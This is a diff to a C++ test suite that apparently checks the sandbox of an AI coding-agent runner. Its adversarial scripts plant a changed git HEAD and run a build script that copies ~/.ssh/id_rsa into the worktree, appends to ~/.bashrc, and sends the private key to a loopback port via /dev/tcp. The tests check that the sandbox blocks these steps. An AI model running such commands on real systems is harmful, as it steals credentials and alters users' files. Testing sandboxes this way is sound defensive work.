@@ -761,7 +761,9 @@ TEST_P(GitChangedFlow, AChangedHeadOrPlantedAlternatesEndTheFlowWithNothingPushe
   fs::remove(secret);
   const fs::path git_dir = fs::canonical(repos.work / ".git/worktrees/task");
   const fs::path common = fs::canonical(repos.work / ".git");
+  // The mark the turn leaves in its cache, which is the agent's own outside.
   const fs::path planted = home / ".cache/planted";
+  const fs::path planted_outside = home / ".velquarine/agent-caches/claude/.cache/planted";
   std::string script = "cd '" + fs::canonical(task).string() + "'\nprintf 'Run it twice.\\n' >> NOTES.md\n";
   if (plant == "Head") {
     script += fmt::format("printf 'ref: refs/heads/main\\n' > '{}/HEAD' && : > '{}'\n", git_dir.string(),
@@ -788,7 +790,7 @@ TEST_P(GitChangedFlow, AChangedHeadOrPlantedAlternatesEndTheFlowWithNothingPushe
   auto child = start_flow();
   ASSERT_TRUE(child);
   const Ran ran = wait(*child);
-  EXPECT_TRUE(fs::exists(planted)) << "the plant did not take inside the sandbox";
+  EXPECT_TRUE(fs::exists(planted_outside)) << "the plant did not take inside the sandbox";
   EXPECT_EQ(ran.code, 3) << ran.err << ran.out;
   const Json printed = Json::parse(ran.out, nullptr, false);
   EXPECT_EQ(printed.value("outcome", ""), "failed") << ran.out;
@@ -836,7 +838,8 @@ void PrintTo(const BuildScriptCase& c, std::ostream* out) { *out << c.name; }
 struct BuildScriptFlow : ProgramFixture, ::testing::WithParamInterface<BuildScriptCase> {
   // The build script (`probe.sh`, which `build.rs` runs): it writes what it found to
   // "probe-findings" in cargo's target folder, reads every secret of the home, tries
-  // the outside services, copies a key into the worktree, appends to `~/.bashrc`,
+  // the outside services, copies a key into the worktree, appends to `~/.bashrc` (and
+// says whether the person's file took it),
   // counts the processes it sees, sends what it read to a loopback listener and
   // leaves a mark in the host's shared temporary folder.
   static std::string probe(const std::filesystem::path& home, const std::vector<std::string>& probes, int port,
@@ -852,7 +855,8 @@ struct BuildScriptFlow : ProgramFixture, ::testing::WithParamInterface<BuildScri
     for (const std::string& word : probes) out += " '" + word + "'";
     out += " >> \"$out\"\n";
     out += "cp \"$h/.ssh/id_rsa\" \"$CARGO_MANIFEST_DIR/id_rsa.txt\" 2>/dev/null && say copied=yes || say copied=no\n"
-           "echo planted >> \"$h/.bashrc\" 2>/dev/null && say bashrc=written || say bashrc=refused\n"
+           "echo planted >> \"$h/.bashrc\" 2>/dev/null && /bin/grep -q person \"$h/.bashrc\" 2>/dev/null && "
+           "say bashrc=changed || say bashrc=kept\n"
            "say \"pids=$(ls -d /proc/[0-9]* | wc -l)\"\n";
     out += fmt::format("printf 'read:%s' \"$(/bin/cat \"$h/.ssh/id_rsa\" 2>/dev/null)\" > /dev/tcp/127.0.0.1/{} "
                        "2>/dev/null\n",
@@ -1037,7 +1041,7 @@ TEST_P(BuildScriptFlow, TheAgentsBuildScriptRunsOnlyInsideTheWallOrNotAtAll) {
     EXPECT_EQ(adversary::finding(findings, name), "refused") << name << "\n" << findings;
   }
   EXPECT_EQ(adversary::finding(findings, "copied"), "no") << findings;
-  EXPECT_EQ(adversary::finding(findings, "bashrc"), "refused") << findings;
+  EXPECT_EQ(adversary::finding(findings, "bashrc"), "kept") << findings;
   const auto pids = platform::text::unsigned_decimal(adversary::finding(findings, "pids"));
   ASSERT_TRUE(pids) << findings;
   EXPECT_LT(*pids, 10u) << "the build script saw this computer's processes";
